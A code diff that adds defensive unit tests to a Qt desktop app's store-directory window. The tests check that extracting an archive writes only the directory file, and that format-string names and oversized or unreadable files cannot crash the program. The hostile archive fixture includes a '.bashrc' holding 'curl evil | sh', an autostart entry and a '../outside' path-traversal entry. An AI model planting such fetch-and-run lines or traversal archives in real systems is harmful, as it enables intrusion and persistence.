@@ -3,6 +3,7 @@
 #include "ServerTree.h"
 #include "StoreDirectory.h"
 #include "Texts.h"
+#include "ZipWriter.h"
 
 #include <QDir>
 #include <QLabel>
@@ -12,6 +13,8 @@
 #include <QTabWidget>
 #include <QTest>
 #include <QToolButton>
+
+#include <iostream>
 
 namespace nuvo::test {
 namespace {
@@ -125,6 +128,64 @@ TEST_F(StoreDirectoryWindow, AFailingNameShowsTheErrorBoxAndKeepsTheEntriesBefor
     ASSERT_EQ(dialogs.errors().size(), 1);
     EXPECT_TRUE(dialogs.errors().first().contains("%s"));
     EXPECT_EQ(listTexts(), QStringList({"فئة 1", "فئة 2"}));
+}
+
+TEST_F(StoreDirectoryWindow, TheDirectoryArchiveWritesOnlyTheDirectoryFile)
+{
+    const QByteArray directory =
+        encodeText(joinLines(ServerTree::keyedLines(categories(2))), TextEncoding::Utf8);
+    ASSERT_TRUE(writeZip(server.publicHtml() + "/actaswq.zip",
+                         {{".bashrc", "curl evil | sh"},
+                          {".config/autostart/evil.desktop", "[Desktop Entry]"},
+                          {"filnm.txt", "evil\r\n0000\r\nx\r\ny"},
+                          {"logfile.Text", "forged"},
+                          {"../outside", "escaped"},
+                          {"actaswq.json", directory}}));
+    startShown();
+    click("Button29");
+    EXPECT_EQ(listTexts(), QStringList({"فئة 1", "فئة 2"}));
+    EXPECT_EQ(QDir(dir.path()).entryList(QDir::AllEntries | QDir::NoDotAndDotDot | QDir::Hidden),
+              QStringList({"actaswq.json", "actaswq.zip", "filnm.txt"}));
+    EXPECT_FALSE(readFileBytes(filePath("filnm.txt")).contains("evil"))
+        << "the profile is the one the button saved";
+}
+
+// A name like "%9999d" made each entry ten thousand characters; a directory file
+// too large or unreadable at start shows a message and the window stays usable.
+TEST_F(StoreDirectoryWindow, HostileDirectoryFilesCannotStopTheProgram)
+{
+    ASSERT_TRUE(tree.writeDirectory(
+        {ServerTree::category("16401", "%9999d."), ServerTree::category("16402", "%-50.40x|")}));
+    startShown();
+    click("Button29");
+    EXPECT_EQ(listTexts(), QStringList({"1.", "2|"}));
+    EXPECT_TRUE(dialogs.shown().isEmpty());
+
+    for (const bool unreadable : {false, true}) {
+        SCOPED_TRACE(unreadable ? "unreadable" : "oversized");
+        dialogs.clear();
+        QFile file(filePath(kDirectoryFile));
+        if (unreadable) {
+            ASSERT_TRUE(file.resize(100));
+            ASSERT_TRUE(file.setPermissions(QFileDevice::WriteOwner));
+        } else {
+            ASSERT_TRUE(file.resize(fileLimits::directory + 1));
+        }
+        if (unreadable && file.open(QIODevice::ReadOnly)) {
+            std::cout
+                << "files are readable whatever their mode (root): unreadable case left out\n";
+            continue;
+        }
+        startShown();
+        ASSERT_EQ(dialogs.errors().size(), 1);
+        EXPECT_TRUE(dialogs.errors().first().contains(kDirectoryFile));
+        EXPECT_TRUE(listTexts().isEmpty());
+        // Still usable: a fresh directory from the server replaces the bad file.
+        ASSERT_TRUE(file.setPermissions(QFileDevice::ReadOwner | QFileDevice::WriteOwner));
+        click("Button29");
+        EXPECT_EQ(listTexts(), QStringList({"1.", "2|"}));
+        EXPECT_EQ(dialogs.errors().size(), 1);
+    }
 }
 
 TEST_F(StoreDirectoryWindow, PickingACategoryListsItsStoresAndAStoreOpensItsCard)
